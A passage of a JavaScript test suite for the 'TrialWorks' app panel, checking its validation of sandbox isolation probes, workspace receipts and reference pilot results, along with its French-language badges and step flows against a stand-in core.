// The TrialWorks panel's workspaces, isolation, Chromium and pilot steps:
// their page checks as tables of (change → kept or refused), their gates
// and texts, the table of what each action forgets; then the steps on a
// small page with a stand-in core: what is sent, what is asked, what is
// kept, what is copied.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { describe, test } from 'node:test';

import { FakeDocument, createPageContext, el } from './support/fake-page.mjs';
import { changed } from './support/stack-arena-documents.mjs';
import {
  STACK_KEYS,
  compileResult,
  isolationResult,
  loadTrialWorksPanel,
  pilotResult,
  plan,
  prepareResult,
  routing,
  sandboxReceipt,
  sandboxStatus,
  settle,
  vaultStatus,
} from './support/trialworks-page.mjs';

const modules = createPageContext();
const plain = (value) => JSON.parse(JSON.stringify(value));
const isolation = modules.module('app/panels/trialworks/isolation-rules.js');
const sandbox = modules.module('app/panels/trialworks/sandbox-rules.js');
const pilot = modules.module('app/panels/trialworks/pilot-rules.js');
const forgets = modules.module('app/panels/trialworks/forget-rules.js');
const runtime = modules.module('app/panels/trialworks/runtime-rules.js');
const { IDS } = modules.module('app/panels/trialworks/ids.js');

const withoutItem = (list, item) => list.filter((entry) => entry !== item);

describe('TrialWorks isolation step rules', () => {
  test('the page check keeps a ready or an unavailable result and refuses every untruthful one', () => {
    const ready = isolationResult();
    const unavailable = isolationResult({ ready: false });
    const cases = [
      // what, result, kept
      ['ready on Linux bubblewrap', ready, true],
      ['no backend, with its reason', unavailable, true],
      ['an upper-case digest', changed(ready, ['integrity', 'digest'], 'A1'.repeat(32)), true],
      ['no blockers member when not ready', changed(unavailable, ['readiness', 'blockers'], undefined), false],
      ['another schema', changed(ready, ['schema'], 'korvanta.trialworks_isolation_probe_result.v2'), false],
      ['a 63-character digest', changed(ready, ['integrity', 'digest'], 'a'.repeat(63)), false],
      ['a digest that is not hexadecimal', changed(ready, ['integrity', 'digest'], 'g'.repeat(64)), false],
      ['no integrity block', changed(ready, ['integrity'], undefined), false],
      ['a probe not attempted', changed(ready, ['security', 'probe_attempted'], false), false],
      ['a canary that failed while ready', changed(ready, ['security', 'canary_command_succeeded'], false), false],
      ['a canary that passed while not ready', changed(unavailable, ['security', 'canary_command_succeeded'], true), false],
      ...['worker_started', 'worker_command_executed', 'credentials_read', 'paths_returned', 'hidden_suite_contents_returned', 'source_repository_mounted']
        .map((flag) => [`security.${flag} missing`, changed(ready, ['security', flag], undefined), false]),
      ['a worker ready to run', changed(ready, ['readiness', 'worker_execution_ready'], true), false],
      ['a scientific claim', changed(ready, ['readiness', 'scientific_eligible'], true), false],
      ...['worker_runner_not_implemented', 'worker_process_not_started', 'isolated_evaluator_not_implemented']
        .map((code) => [`no blocker ${code}`, changed(ready, ['readiness', 'blockers'], withoutItem(ready.readiness.blockers, code)), false]),
      ['the selected candidate did not pass', changed(ready, ['candidates', 0, 'canary_passed'], false), false],
      ['the selection names no candidate', changed(ready, ['selected_backend'], 'wsl-bwrap'), false],
      ['ready without a selection', changed(ready, ['selected_backend'], null), false],
      ['a failed candidate named while not ready', changed(unavailable, ['selected_backend'], 'linux-bwrap-native'), true],
      ['a candidate selected while not ready', changed(changed(unavailable, ['selected_backend'], 'linux-bwrap-native'), ['candidates', 0, 'canary_passed'], true), false],
      ['not ready without its blocker', changed(unavailable, ['readiness', 'blockers'], withoutItem(unavailable.readiness.blockers, 'verified_isolation_backend_unavailable')), false],
      ...['user_namespace_available', 'mount_namespace_available', 'network_namespace_available', 'pid_namespace_available',
        'workspace_write_canary_passed', 'host_root_hidden_in_canary', 'hidden_vault_not_mounted_by_policy']
        .map((flag) => [`ready without ${flag}`, changed(ready, ['capabilities', flag], false), false]),
      ['ready after a network request', changed(ready, ['capabilities', 'outbound_network_request_attempted'], true), false],
      ['ready with the network flag missing', changed(ready, ['capabilities', 'outbound_network_request_attempted'], undefined), false],
      ['capabilities false are fine when not ready', changed(unavailable, ['capabilities', 'outbound_network_request_attempted'], undefined), true],
      ['not an object', 'korvanta.trialworks_isolation_probe_result.v1', false],
      ['nothing', null, false],
    ];
    for (const [what, result, kept] of cases) assert.equal(isolation.trialWorksIsolationResult(result) !== null, kept, what);
  });

  test('reason labels, with a fallback for any other code', () => {
    const table = {
      bubblewrap_not_installed: 'bubblewrap absent',
      bubblewrap_canary_failed: 'canari bubblewrap refusé',
      bubblewrap_namespaces_refused: 'bubblewrap installé, espaces de noms utilisateur refusés par le noyau',
      isolation_canary_failed: "canari d'isolation incomplet",
      probe_timed_out: 'préflight expiré',
      no_supported_native_isolation_backend: 'backend Windows natif non pris en charge',
      no_supported_isolation_backend: "backend d'isolation non pris en charge",
      workspace_path_not_utf8: 'chemin du workspace non compatible',
      future_reason: 'backend non vérifié',
      toString: 'backend non vérifié',
    };
    for (const [code, label] of Object.entries(table)) assert.equal(isolation.trialWorksIsolationReasonLabel(code), label, code);
    assert.equal(isolation.trialWorksIsolationReasonLabel(null), 'backend non vérifié');
  });

  test('the gate and the badge of the isolation step, first case that applies', () => {
    const ready = isolationResult();
    const cases = [
      // facts, badge, probe enabled
      [{ native: false, result: ready }, 'app native requise', false],
      [{ busy: true, error: 'x' }, 'canari en cours', false],
      [{ error: 'Un preflight TrialWorks isolation est deja en cours.' }, 'préflight refusé', true],
      [{}, 'à tester', true],
      [{ workspacesReady: false }, 'workspaces requis', false],
      [{ result: changed(ready, ['integrity', 'digest'], 'a'.repeat(63)) }, 'à tester', true],
      [{ result: ready, workspacesReady: false }, 'canari isolé vérifié', false],
      [{ result: isolationResult({ ready: false }) }, 'backend indisponible', true],
    ];
    for (const [changes, badge, probe] of cases) {
      const facts = { native: true, busy: false, error: '', result: null, workspacesReady: true, ...changes };
      assert.equal(isolation.isolationView(facts).badge, badge);
      assert.equal(isolation.isolationControls(facts).probe, probe, badge);
    }
    const facts = { native: true, busy: false, error: '', workspacesReady: true };
    assert.deepEqual(plain(isolation.isolationView({ ...facts, result: ready }).lines), [
      'Linux bubblewrap · canari réussi',
      'Namespaces utilisateur, montage, réseau et processus séparés · écriture limitée au workspace · racine hôte masquée',
      'bubblewrap 0.8.0 · aucun worker lancé par ce canari · pilote technique séparé disponible · aucune conclusion scientifique',
    ]);
    const bare = changed(changed(ready, ['candidates', 0, 'label'], undefined), ['candidates', 0, 'version'], null);
    assert.deepEqual(plain(isolation.isolationView({ ...facts, result: bare }).lines.map((line) => line.split(' · ')[0])), [
      'linux-bwrap-native', 'Namespaces utilisateur, montage, réseau et processus séparés', 'version non exposée',
    ]);
    const two = changed(isolationResult({ ready: false, reason: 'probe_timed_out' }), ['candidates', 1], {
      id: 'wsl-bwrap', label: 'WSL bubblewrap', canary_passed: false, reason_code: 'no_supported_isolation_backend',
    });
    assert.deepEqual(plain(isolation.isolationView({ ...facts, result: two }).lines), [
      'Aucun backend vérifié',
      "Linux bubblewrap: préflight expiré · WSL bubblewrap: backend d'isolation non pris en charge",
      "Windows natif n'est pas déclaré isolé. Le chemin prévu est bubblewrap sous Linux ou WSL, après installation administrateur hors de l'app.",
    ]);
    // A kernel that refuses bubblewrap its namespaces: what to set, not what to install.
    const refused = isolationResult({ ready: false, reason: 'bubblewrap_namespaces_refused' });
    assert.deepEqual(plain(isolation.isolationView({ ...facts, result: refused }).lines), [
      'Aucun backend vérifié',
      'Linux bubblewrap: bubblewrap installé, espaces de noms utilisateur refusés par le noyau',
      'Le noyau refuse à bubblewrap les espaces de noms utilisateur ; sur Debian, autorisez-les avec ' +
        '« sudo sysctl -w kernel.unprivileged_userns_clone=1 », sur Ubuntu avec ' +
        '« sudo sysctl -w kernel.apparmor_restrict_unprivileged_userns=0 ».',
    ]);
    // The page says the core's sentence (the core hands the page a code only).
    const header = readFileSync(new URL('../../src/core/sandbox.hpp', import.meta.url), 'utf8');
    const sentence = header.match(/kSandboxNamespacesRefused =\s*((?:"[^"]*"\s*)+);/)[1].replace(/"\s*"/g, '').slice(1, -1);
    assert.equal(isolation.NAMESPACES_REFUSED_ADVICE, sentence[0].toUpperCase() + sentence.slice(1) + '.');
    const none = changed(isolationResult({ ready: false }), ['candidates'], []);
    assert.equal(isolation.isolationView({ ...facts, result: none }).lines[1], 'Préflight sans résultat exploitable');
    assert.deepEqual(plain(isolation.isolationProbeRequest()), { schema: 'korvanta.trialworks_isolation_probe_request.v1', prefer_wsl: true });
  });
});

describe('TrialWorks workspaces step rules', () => {
  test('the receipt check, whatever the status says of its existence', () => {
    const good = sandboxReceipt();
    const cases = [
      // what, receipt, kept
      ['a fresh batch of 2 stacks × 3 seeds', good, true],
      ['4 stacks × 1 seed', sandboxReceipt({ candidate_stacks_total: 4, public_seeds_total: 1, workspaces_total: 4 }), true],
      ['upper-case digests', sandboxReceipt({ batch_digest: 'BD'.repeat(32), experiment_digest: '3A'.repeat(32) }), true],
      ['3 stacks × 2 seeds in 5 workspaces', sandboxReceipt({ candidate_stacks_total: 3, public_seeds_total: 2, workspaces_total: 5 }), false],
      ['one stack', sandboxReceipt({ candidate_stacks_total: 1, public_seeds_total: 3, workspaces_total: 3 }), false],
      ['five stacks', sandboxReceipt({ candidate_stacks_total: 5, public_seeds_total: 1, workspaces_total: 5 }), false],
      ['four seeds', sandboxReceipt({ candidate_stacks_total: 2, public_seeds_total: 4, workspaces_total: 8 }), false],
      ['counts as text', sandboxReceipt({ candidate_stacks_total: '2' }), false],
      ['no counts', sandboxReceipt({ candidate_stacks_total: undefined, public_seeds_total: undefined, workspaces_total: undefined }), false],
      ['an upper-case letter in the batch id', sandboxReceipt({ batch_id: 'twsb-00112233445566778899aaBb' }), false],
      ['a batch id of 7 characters after its prefix', sandboxReceipt({ batch_id: 'twsb-0011223' }), false],
      ['a batch id of 64 characters after its prefix', sandboxReceipt({ batch_id: 'twsb-' + 'a'.repeat(64) }), true],
      ['a batch id of 65 characters after its prefix', sandboxReceipt({ batch_id: 'twsb-' + 'a'.repeat(65) }), false],
      ['another prefix', sandboxReceipt({ batch_id: 'tws-00112233445566778899aabb' }), false],
      ...['experiment_digest', 'protocol_digest', 'starter_bundle_sha256', 'batch_digest']
        .map((key) => [`a short ${key}`, sandboxReceipt({ [key]: 'ab'.repeat(31) }), false]),
      ['no integrity digest', changed(good, ['integrity', 'digest'], undefined), false],
      ['another schema', sandboxReceipt({ schema: 'korvanta.trialworks_worker_sandbox_manifest.v1' }), false],
      ['paths returned', sandboxReceipt({ paths_returned: true }), false],
      ...['fresh_workspace_per_run', 'workspace_outside_source_repository', 'starter_digest_verified']
        .map((flag) => [`security.${flag} false`, changed(good, ['security', flag], false), false]),
      ...['hidden_suite_material_copied', 'credentials_copied', 'source_repository_mounted', 'process_isolation_enforced',
        'network_isolation_enforced', 'hidden_suite_access_blocked']
        .map((flag) => [`security.${flag} missing`, changed(good, ['security', flag], undefined), false]),
      ['a worker started', changed(good, ['execution', 'worker_started'], true), false],
      ['a command executed', changed(good, ['execution', 'command_executed'], undefined), false],
      ['a batch not prepared', changed(good, ['readiness', 'workspace_batch_prepared'], false), false],
      ['a worker ready to run', changed(good, ['readiness', 'worker_execution_ready'], true), false],
      ['a scientific claim', changed(good, ['readiness', 'scientific_eligible'], true), false],
      ...good.readiness.blockers.map((code) => [`no blocker ${code}`, changed(good, ['readiness', 'blockers'], withoutItem(good.readiness.blockers, code)), false]),
      ['blockers not a list', changed(good, ['readiness', 'blockers'], 'worker_process_not_started'), false],
    ];
    for (const [what, held, kept] of cases) assert.equal(sandbox.trialWorksSandboxReceipt(sandboxStatus(held)) !== null, kept, what);
    assert.equal(sandbox.trialWorksSandboxReceipt({ ...sandboxStatus(good), exists: false }) !== null, true, 'exists false');
    assert.equal(sandbox.trialWorksSandboxReceipt(sandboxStatus(null)), null);
  });

  test('the workspaces match the experiment only with the same id, experiment digest and protocol digest', () => {
    const cases = [
      // what, receipt, compile result, matches
      ['the same experiment', sandboxReceipt(), compileResult(), true],
      ['another experiment id', sandboxReceipt(), compileResult({ experiment_id: 'tw-ffffffffffffffffffffffff' }), false],
      ['another experiment digest', sandboxReceipt(), compileResult({ integrity: { digest: '35'.repeat(32) } }), false],
      ['the same digest in upper case', sandboxReceipt({ experiment_digest: '3A'.repeat(32) }), compileResult({ integrity: { digest: '3a'.repeat(32) } }), false],
      ['another protocol digest', sandboxReceipt(), compileResult({ protocol_digest: '13'.repeat(32) }), false],
      ['no experiment id on either side', sandboxReceipt({ experiment_id: undefined }), compileResult({ experiment_id: undefined }), false],
      ['no experiment held', sandboxReceipt(), null, false],
      ['a receipt the page refuses', sandboxReceipt({ paths_returned: true }), compileResult(), false],
      ['no receipt', null, compileResult(), false],
    ];
    for (const [what, held, result, matches] of cases) assert.equal(sandbox.trialWorksSandboxMatchesExperiment(held, result), matches, what);
  });

  test('the checks of the status, prepare and clear answers', () => {
    const good = sandboxReceipt();
    const statusCases = [
      // answer, fault
      [sandboxStatus(good), ''],
      [sandboxStatus(null), ''],
      [{ ...sandboxStatus(null), receipt: sandboxReceipt({ paths_returned: true }) }, ''],
      [sandboxStatus(sandboxReceipt({ workspaces_total: 5, candidate_stacks_total: 3, public_seeds_total: 2 })), 'reçu de sandbox invalide'],
      [{ ...sandboxStatus(good), schema: 'korvanta.trialworks_worker_sandbox_status.v2' }, 'statut natif du sandbox non conforme'],
      ...['paths_returned', 'hidden_suite_contents_returned', 'worker_started', 'command_executed']
        .map((flag) => [{ ...sandboxStatus(good), [flag]: undefined }, 'statut natif du sandbox non conforme']),
      ['Sandbox et backup invalides: a; b', 'statut natif du sandbox non conforme'],
    ];
    for (const [answer, fault] of statusCases) assert.equal(sandbox.sandboxStatusFault(answer), fault, JSON.stringify(answer).slice(0, 80));

    const prepareCases = [
      // answer, fault ('' when the status is kept)
      [prepareResult(good), ''],
      [prepareResult(good, true), ''],
      [{ ...prepareResult(good), prepared: false }, 'réponse native de préparation non conforme'],
      ...['worker_started', 'command_executed', 'paths_returned']
        .map((flag) => [{ ...prepareResult(good), [flag]: true }, 'réponse native de préparation non conforme']),
      [{ ...prepareResult(good), schema: 'korvanta.trialworks_worker_sandbox_status.v1' }, 'réponse native de préparation non conforme'],
      [prepareResult(sandboxReceipt({ batch_id: 'twsb-UPPERCASE0000' })), 'reçu natif du sandbox invalide'],
      [prepareResult(null), 'reçu natif du sandbox invalide'],
    ];
    for (const [answer, fault] of prepareCases) {
      const outcome = sandbox.sandboxStatusFromPrepare(answer);
      assert.equal(outcome.fault ?? '', fault, JSON.stringify(answer).slice(0, 120));
      const { contract_version: _, ...built } = sandboxStatus(good);
      if (!fault) assert.deepEqual(plain(outcome.status), built);
    }
    assert.deepEqual(plain(sandbox.sandboxPrepareRequest(compileResult(), true)), {
      schema: 'korvanta.trialworks_worker_sandbox_prepare_request.v1', trialworks_result: compileResult(), replace_existing: true,
    });
    assert.equal(sandbox.sandboxClearAccepted(sandboxStatus(null)), true);
    assert.equal(sandbox.sandboxClearAccepted(sandboxStatus(good)), false);
    assert.equal(sandbox.sandboxClearAccepted({ exists: false }), false);
  });

  test('the gates and the badge of the workspaces step, first case that applies', () => {
    const held = sandboxStatus(sandboxReceipt());
    const other = compileResult({ experiment_id: 'tw-ffffffffffffffffffffffff' });
    const blocked = compileResult({ readiness: { protocol_ready: false } });
    const cases = [
      // facts, badge, [prepare, refresh, clear]
      [{ native: false, status: held }, 'app native requise', [false, false, false]],
      [{ busy: true, error: 'x', status: held }, 'préparation locale', [false, false, false]],
      [{ error: 'Sandbox et backup invalides: a; b' }, 'sandbox refusé', [true, true, true]],
      [{ error: 'x', result: blocked }, 'sandbox refusé', [false, true, true]],
      [{}, 'prêts à matérialiser', [true, true, false]],
      [{ result: blocked }, 'préflight requis', [false, true, false]],
      [{ result: null }, 'préflight requis', [false, true, false]],
      [{ status: { ...held, receipt: null } }, 'prêts à matérialiser', [true, true, true]],
      [{ status: held }, 'workspaces vérifiés', [true, true, true]],
      [{ status: held, result: other }, 'batch ancien', [true, true, true]],
      [{ status: held, result: null }, 'batch ancien', [false, true, true]],
    ];
    for (const [changes, badge, [prepare, refresh, clear]] of cases) {
      const facts = { native: true, busy: false, error: '', status: null, result: compileResult(), ...changes };
      assert.equal(sandbox.sandboxView(facts).badge, badge);
      assert.deepEqual(plain(sandbox.sandboxControls(facts)), { prepare, refresh, clear }, badge);
    }
    const facts = { native: true, busy: false, error: '', status: held, result: compileResult() };
    assert.deepEqual(plain(sandbox.sandboxView(facts)), {
      badge: 'workspaces vérifiés',
      stale: false,
      lines: [
        '6 espaces frais liés au préflight',
        '2 stacks × 3 seeds publics · starter SHA-256 vérifié',
        'Aucun chemin exposé · aucun worker lancé · processus, réseau et accès au vault non isolés · SHA-256 c4c4c4c4c4c4…c4c4c4c4',
      ],
    });
    const stale = sandbox.sandboxView({ ...facts, result: other });
    assert.deepEqual(plain([stale.stale, stale.lines[0]]), [true, '6 espaces frais à remplacer']);
  });

  test('a batch of another experiment says what must be made again and from where, first case that applies', () => {
    const held = sandboxStatus(sandboxReceipt());
    const other = compileResult({ experiment_id: 'tw-ffffffffffffffffffffffff' });
    const blocked = compileResult({ experiment_id: 'tw-ffffffffffffffffffffffff', readiness: { protocol_ready: false, blockers: ['starter_not_sealed'] } });
    const cases = [
      // what, facts, notes, line
      ['another experiment held', { result: other }, ['Ces espaces ont été préparés pour une autre expérience : « Préparer les espaces » les remplace pour celle-ci.'], undefined],
      ['another one whose protocol is blocked', { result: blocked }, ['Protocole bloqué : starter non scellé.'], undefined],
      ['the experiment step says it went stale', { staleShown: true, plan: true, routing: true }, ['Ces espaces appartiennent à l\'expérience devenue caduque : prépare-la à nouveau, puis remplace-les ici.'], undefined],
      ['nothing held (a restart)', {}, undefined, {
        text: 'La page ne garde plus le board, la Vodavarur, le routage ni l\'expérience de ces espaces : lis d\'abord le board à nouveau et choisis la carte, puis compose le plan, le routage et l\'expérience, et remplace les espaces ici.',
        action: { label: 'Lire le board', feature: 'board' },
      }],
      ['the board read again, no card chosen', { board: true }, undefined, {
        text: 'La page ne garde plus la carte, la Vodavarur, le routage ni l\'expérience de ces espaces : choisis à nouveau la carte sur le board, puis compose le plan, le routage et l\'expérience, et remplace les espaces ici.',
        action: { label: 'Choisir une carte', feature: 'board' },
      }],
      ['a card chosen, no plan', { board: true, card: true }, undefined, {
        text: 'La page ne garde plus la Vodavarur, le routage ni l\'expérience de ces espaces : compose à nouveau le plan, puis le routage et l\'expérience, et remplace les espaces ici.',
        action: { label: 'Préparer le plan', feature: 'workstack' },
      }],
      ['the plan held', { plan: true }, undefined, {
        text: 'La page ne garde plus le routage ni l\'expérience de ces espaces : relance le routage, puis prépare l\'expérience et remplace les espaces ici.',
        action: { label: 'Préparer le routage', feature: 'router' },
      }],
      ['the plan and the routing held', { plan: true, routing: true, canCompile: true }, undefined, {
        text: 'La page ne garde plus l\'expérience de ces espaces : prépare-la à nouveau, puis remplace les espaces ici.',
        action: { label: 'Préparer l\'expérience', run: 'compileTrialWorksExperiment', enabled: true },
      }],
      ['... with a compile that cannot run', { plan: true, routing: true, canCompile: false }, undefined, {
        text: 'La page ne garde plus l\'expérience de ces espaces : prépare-la à nouveau, puis remplace les espaces ici.',
        action: { label: 'Préparer l\'expérience', run: 'compileTrialWorksExperiment', enabled: false },
      }],
    ];
    for (const [what, changes, notes, line] of cases) {
      const view = plain(sandbox.sandboxView({ native: true, busy: false, error: '', status: held, result: null, ...changes }));
      assert.deepEqual([view.badge, view.lines[0], view.notes, view.line], ['batch ancien', '6 espaces frais à remplacer', notes, line], what);
    }
    // a batch of the held experiment has nothing to make again
    const matching = plain(sandbox.sandboxView({ native: true, busy: false, error: '', status: held, result: compileResult() }));
    assert.deepEqual([matching.notes, matching.line], [undefined, undefined]);
  });
});

describe('TrialWorks pilot step rules', () => {
  test('the page check keeps a verified pilot and refuses every other', () => {
    const good = pilotResult();
    const expectedFlags = {
      consent: { confirmed: true, scope: 'reference_worker_pilot_v1', network_access: false, paid_api_allowed: false, candidate_cli_allowed: false },
      worker: { kind: 'deterministic_reference_fixture', started: true, command_executed: true, succeeded: true, timed_out: false, candidate_stack_executed: false },
      evaluator: {
        kind: 'deterministic_visible_gate', started: true, command_executed: true, succeeded: true, independent_process: true, workspace_read_only: true,
        timed_out: false, hidden_suite_used: false, visible_checks_total: 6, visible_checks_passed: 6,
      },
      security: {
        process_isolation_enforced: true, network_namespace_enforced: true, temporary_workspace_removed: true, source_repository_mounted: false,
        hidden_suite_mounted: false, credentials_read: false, paths_returned: false, raw_worker_output_returned: false,
      },
      readiness: { reference_runner_verified: true, independent_visible_evaluator_verified: true, candidate_worker_execution_ready: false, scientific_eligible: false },
    };
    // every expected member, once missing and once with another value
    const flagCases = Object.entries(expectedFlags).flatMap(([block, members]) =>
      Object.entries(members).flatMap(([key, value]) => {
        const other = typeof value === 'boolean' ? !value : typeof value === 'number' ? value - 1 : value + '_v2';
        return [[`${block}.${key} missing`, changed(good, [block, key], undefined), false], [`${block}.${key} = ${other}`, changed(good, [block, key], other), false]];
      }),
    );
    const cases = [
      ['a verified pilot', good, true],
      ['the WSL backend', changed(good, ['selected_backend'], 'wsl-bwrap'), true],
      ['an upper-case digest', changed(good, ['integrity', 'digest'], 'F0'.repeat(32)), true],
      ['5 of 6 visible checks', changed(good, ['evaluator', 'visible_checks_passed'], 5), false],
      ['a Windows backend name', changed(good, ['selected_backend'], 'windows-native'), false],
      ['another schema', changed(good, ['schema'], 'korvanta.trialworks_reference_pilot_result.v2'), false],
      ['a short digest', changed(good, ['integrity', 'digest'], 'f0'.repeat(31)), false],
      ['no submission digest', changed(good, ['evaluator', 'submission_digest'], undefined), false],
      ['a short submission digest', changed(good, ['evaluator', 'submission_digest'], 'e5'), false],
      ...good.readiness.blockers.map((code) => [`no blocker ${code}`, changed(good, ['readiness', 'blockers'], withoutItem(good.readiness.blockers, code)), false]),
      ['no blockers member', changed(good, ['readiness', 'blockers'], undefined), false],
      ...flagCases,
    ];
    for (const [what, result, kept] of cases) assert.equal(pilot.trialWorksReferencePilotResult(result) !== null, kept, what);
  });

  test('the gate and the badge of the pilot step, and its request', () => {
    const ready = isolationResult();
    const cases = [
      // facts, badge, run enabled
      [{ native: false }, 'app native requise', false],
      [{ busy: true, error: 'x' }, 'pilote en cours', false],
      [{ error: 'Un pilote TrialWorks est deja en cours.' }, 'pilote refusé', true],
      [{}, 'prêt sur consentement', true],
      [{ workspacesReady: false }, 'préflight requis', false],
      [{ isolation: null }, 'préflight requis', false],
      [{ isolation: isolationResult({ ready: false }) }, 'préflight requis', false],
      [{ isolation: changed(ready, ['integrity', 'digest'], 'a'.repeat(63)) }, 'préflight requis', false],
      [{ result: pilotResult(), isolation: null }, 'transport isolé vérifié', false],
      [{ result: changed(pilotResult(), ['evaluator', 'visible_checks_passed'], 5) }, 'prêt sur consentement', true],
    ];
    for (const [changes, badge, run] of cases) {
      const facts = { native: true, busy: false, error: '', result: null, isolation: ready, workspacesReady: true, ...changes };
      assert.equal(pilot.pilotView(facts).badge, badge);
      assert.equal(pilot.pilotControls(facts).run, run, badge);
    }
    const facts = { native: true, busy: false, error: '', isolation: ready, workspacesReady: true };
    assert.deepEqual(plain(pilot.pilotView({ ...facts, result: pilotResult() }).lines), [
      'Worker de référence réussi · évaluateur indépendant 6/6',
      'linux-bwrap-native · worker 412 ms · vérification 388 ms · soumission montée en lecture seule',
      'Aucun Codex, Claude, Hermes ou modèle local exécuté · aucun test caché · coût API 0 € · aucune conclusion scientifique',
    ]);
    const timeless = changed(changed(pilotResult(), ['worker', 'duration_ms'], undefined), ['evaluator', 'duration_ms'], '388');
    assert.equal(pilot.pilotView({ ...facts, result: timeless }).lines[1], 'linux-bwrap-native · worker 0 ms · vérification 0 ms · soumission montée en lecture seule');
    const slow = changed(pilotResult(), ['worker', 'duration_ms'], 12408);
    assert.equal(pilot.pilotView({ ...facts, result: slow }).lines[1], 'linux-bwrap-native · worker 12\u202f408 ms · vérification 388 ms · soumission montée en lecture seule');
    assert.deepEqual(plain(pilot.pilotRequest(ready)), {
      schema: 'korvanta.trialworks_reference_pilot_request.v1',
      isolation_result: ready,
      consent: { confirmed: true, scope: 'reference_worker_pilot_v1', network_access: false, paid_api_allowed: false, candidate_cli_allowed: false },
    });
  });
});

describe('TrialWorks forget table', () => {
  test('each action forgets the later results, and a compilation keeps the isolation and Chromium results', () => {
    assert.deepEqual(plain(forgets.FORGETS), {
      experiment: ['pilot', 'candidate', 'arena'],
      isolation_probe: ['isolation', 'runtime', 'pilot', 'candidate', 'arena'],
      runtime_probe: ['runtime', 'candidate', 'arena'],
      workspaces_prepared: ['pilot', 'candidate', 'arena'],
      workspaces_cleared: ['pilot', 'candidate', 'arena'],
      pilot_run: ['pilot', 'candidate', 'arena'],
    });
    assert.throws(() => forgets.forgottenBy('candidate_run'), /Action TrialWorks inconnue : candidate_run/);
    assert.throws(() => forgets.forgottenBy('toString'));
  });
});

// ---------------------------------------------------------------- the steps

const HOOKS = ['forgetTrialWorksReferencePilot', 'forgetTrialWorksOllamaCandidate', 'forgetTrialWorksRuntime', 'clearWorkstackArena', 'setEvidenceLedgerSource'];
const withInputs = () => ({ workstackComposerPlan: () => plan, capabilityRouterResult: () => routing() });
const STEP_BUTTONS = ['prepareTrialWorksSandboxBtn', 'refreshTrialWorksSandboxBtn', 'clearTrialWorksSandboxBtn', 'probeTrialWorksIsolationBtn', 'runTrialWorksPilotBtn'];

// A core whose workspaces live in STORE.batch and whose probe and pilot
// answer STORE.isolation() and STORE.pilot(); it compiles STORE.compile().
function fakeCore(store) {
  return (name, args) => {
    switch (name) {
      case 'get_trialworks_hidden_suite_status': return vaultStatus(null);
      case 'compile_trialworks_experiment': return store.compile();
      case 'get_trialworks_worker_sandbox_status':
        if (store.damaged) throw store.damaged;
        return sandboxStatus(store.batch);
      case 'prepare_trialworks_worker_sandbox': {
        const replaced = store.batch !== null;
        if (replaced && args.request.replace_existing !== true) throw 'Un batch sandbox existe deja. Confirmez son remplacement.';
        const experiment = args.request.trialworks_result.experiment;
        store.batch = sandboxReceipt({
          batch_id: 'twsb-' + String(store.batches++).padStart(24, '0'),
          experiment_id: experiment.experiment_id,
          experiment_digest: experiment.integrity.digest,
          protocol_digest: experiment.protocol_digest,
        });
        return prepareResult(store.batch, replaced);
      }
      case 'clear_trialworks_worker_sandbox':
        store.batch = null;
        store.damaged = null;
        return sandboxStatus(null);
      case 'probe_trialworks_isolation': return store.isolation();
      case 'run_trialworks_reference_pilot': return store.pilot();
      default: throw new Error('unexpected ' + name);
    }
  };
}

async function loadSteps(store, confirm = () => true) {
  const panel = await loadTrialWorksPanel({ answer: fakeCore(store), facts: withInputs(), hooks: HOOKS, confirm: (question) => confirm(question) });
  const { els } = panel;
  panel.text = (id) => els[id].textContent;
  panel.enabled = () => STEP_BUTTONS.filter((id) => !els[id].disabled);
  panel.click = async (id) => {
    els[id].click();
    await settle();
  };
  panel.compile = () => panel.click('compileTrialWorksBtn');
  return panel;
}

const newStore = (changes = {}) => ({
  batch: null,
  batches: 1,
  damaged: null,
  compile: () => compileResult(),
  isolation: () => isolationResult(),
  pilot: () => pilotResult(),
  ...changes,
});

describe('TrialWorks workspaces, isolation and pilot steps', () => {
  test('outside the application the three steps say so, keep their buttons disabled and call nothing', async () => {
    const panel = await loadTrialWorksPanel({ facts: withInputs() });
    const { els } = panel;
    assert.deepEqual(
      ['trialWorksSandboxState', 'trialWorksIsolationState', 'trialWorksRunnerState'].map((id) => els[id].textContent),
      ['app native requise', 'app native requise', 'app native requise'],
    );
    assert.equal(els.trialWorksSandboxBox.textContent, "La matérialisation des workspaces est disponible uniquement dans l'application Windows/Linux.");
    assert.equal(els.trialWorksIsolationBox.textContent, "Le canari d'isolation nécessite l'application Windows/Linux.");
    assert.equal(els.trialWorksRunnerBox.textContent, "Le runner isolé est disponible uniquement dans l'application Windows/Linux.");
    for (const id of STEP_BUTTONS) {
      assert.equal(els[id].disabled, true, id);
      els[id].click();
    }
    await settle();
    assert.deepEqual(panel.calls, []);
  });

  test('prepare, probe, then the pilot asked no then yes: what is sent, shown and kept', async () => {
    const store = newStore();
    let answer = true;
    const panel = await loadSteps(store, () => answer);
    const { els } = panel;
    // the start-up's silent load: nothing prepared, no experiment yet
    assert.equal(panel.text('trialWorksSandboxState'), 'préflight requis');
    assert.equal(panel.text('trialWorksIsolationState'), 'workspaces requis');
    assert.equal(panel.text('trialWorksRunnerState'), 'préflight requis');
    assert.deepEqual(panel.enabled(), ['refreshTrialWorksSandboxBtn']);
    assert.deepEqual(panel.statuses, []);

    await panel.compile();
    assert.equal(panel.text('trialWorksSandboxState'), 'prêts à matérialiser');
    assert.deepEqual(panel.enabled(), ['prepareTrialWorksSandboxBtn', 'refreshTrialWorksSandboxBtn']);

    // a first prepare asks nothing and sends replace_existing false
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.deepEqual(panel.questions, []);
    assert.deepEqual(panel.named('prepare_trialworks_worker_sandbox')[0][1], {
      request: { schema: 'korvanta.trialworks_worker_sandbox_prepare_request.v1', trialworks_result: compileResult(), replace_existing: false },
    });
    assert.equal(panel.text('trialWorksSandboxState'), 'workspaces vérifiés');
    assert.equal(els.trialWorksSandboxBox.className, 'trialworks-sandbox-box');
    assert.equal(panel.text('trialWorksSandboxBox'), '6 espaces frais liés au préflight' + '2 stacks × 3 seeds publics · starter SHA-256 vérifié' +
      'Aucun chemin exposé · aucun worker lancé · processus, réseau et accès au vault non isolés · SHA-256 c4c4c4c4c4c4…c4c4c4c4');
    assert.deepEqual(panel.statuses.slice(-2), [['Préparation des workspaces TrialWorks...', ''], ['Workspaces TrialWorks préparés', 'ok']]);
    assert.equal(panel.text('trialWorksIsolationState'), 'à tester');
    assert.equal(panel.text('trialWorksRunnerState'), 'préflight requis');
